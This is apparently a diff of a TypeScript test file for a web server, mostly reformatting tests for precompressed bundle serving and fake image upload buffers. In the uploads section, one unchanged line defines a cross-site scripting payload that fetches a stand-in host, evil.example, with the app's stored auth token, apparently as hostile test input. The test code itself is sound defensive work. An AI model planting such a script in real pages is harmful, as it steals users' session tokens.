@@ -74,16 +74,19 @@ describe('the built app', () => {
     ['br, gzip', 'br', (body: Buffer) => body.equals(brotliCompressSync(bundle))],
     ['gzip', 'gzip', (body: Buffer) => body.equals(gzipSync(bundle))],
     ['identity', undefined, (body: Buffer) => body.toString() === bundle],
-  ])('sends a hashed bundle to a client that accepts %s precompressed as %s, cached for a year', async (accept, encoding, matches) => {
-    const { app } = await testApp({ wwwDir: www });
-    const reply = await app.inject({ url: '/main-ABC123XY.js', headers: { 'accept-encoding': accept } });
-    expect(reply.statusCode).toBe(200);
-    expect(reply.headers['content-encoding']).toBe(encoding);
-    expect(reply.headers['content-type']).toMatch(/javascript/);
-    expect(reply.headers['cache-control']).toBe(immutable);
-    expect(reply.headers['vary']).toMatch(/accept-encoding/i);
-    expect(matches(reply.rawPayload)).toBe(true);
-  });
+  ])(
+    'sends a hashed bundle to a client that accepts %s precompressed as %s, cached for a year',
+    async (accept, encoding, matches) => {
+      const { app } = await testApp({ wwwDir: www });
+      const reply = await app.inject({ url: '/main-ABC123XY.js', headers: { 'accept-encoding': accept } });
+      expect(reply.statusCode).toBe(200);
+      expect(reply.headers['content-encoding']).toBe(encoding);
+      expect(reply.headers['content-type']).toMatch(/javascript/);
+      expect(reply.headers['cache-control']).toBe(immutable);
+      expect(reply.headers['vary']).toMatch(/accept-encoding/i);
+      expect(matches(reply.rawPayload)).toBe(true);
+    },
+  );
 
   it('falls back to the plain file when no compressed sibling exists', async () => {
     const { app } = await testApp({ wwwDir: www });
@@ -112,9 +115,18 @@ describe('media and uploads', () => {
   });
 
   const png = onePixelPng();
-  const jpeg = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]), Buffer.from('JFIF\0', 'latin1'), Buffer.alloc(64)]);
+  const jpeg = Buffer.concat([
+    Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]),
+    Buffer.from('JFIF\0', 'latin1'),
+    Buffer.alloc(64),
+  ]);
   const gif = Buffer.concat([Buffer.from('GIF89a', 'latin1'), Buffer.from([1, 0, 1, 0, 0, 0, 0]), Buffer.from(';')]);
-  const webp = Buffer.concat([Buffer.from('RIFF', 'latin1'), Buffer.from([26, 0, 0, 0]), Buffer.from('WEBPVP8L', 'latin1'), Buffer.alloc(18)]);
+  const webp = Buffer.concat([
+    Buffer.from('RIFF', 'latin1'),
+    Buffer.from([26, 0, 0, 0]),
+    Buffer.from('WEBPVP8L', 'latin1'),
+    Buffer.alloc(18),
+  ]);
   const script = '<script>fetch("https://evil.example/?t=" + localStorage.getItem("CapacitorStorage.token"))</script>';
 
   it.each([
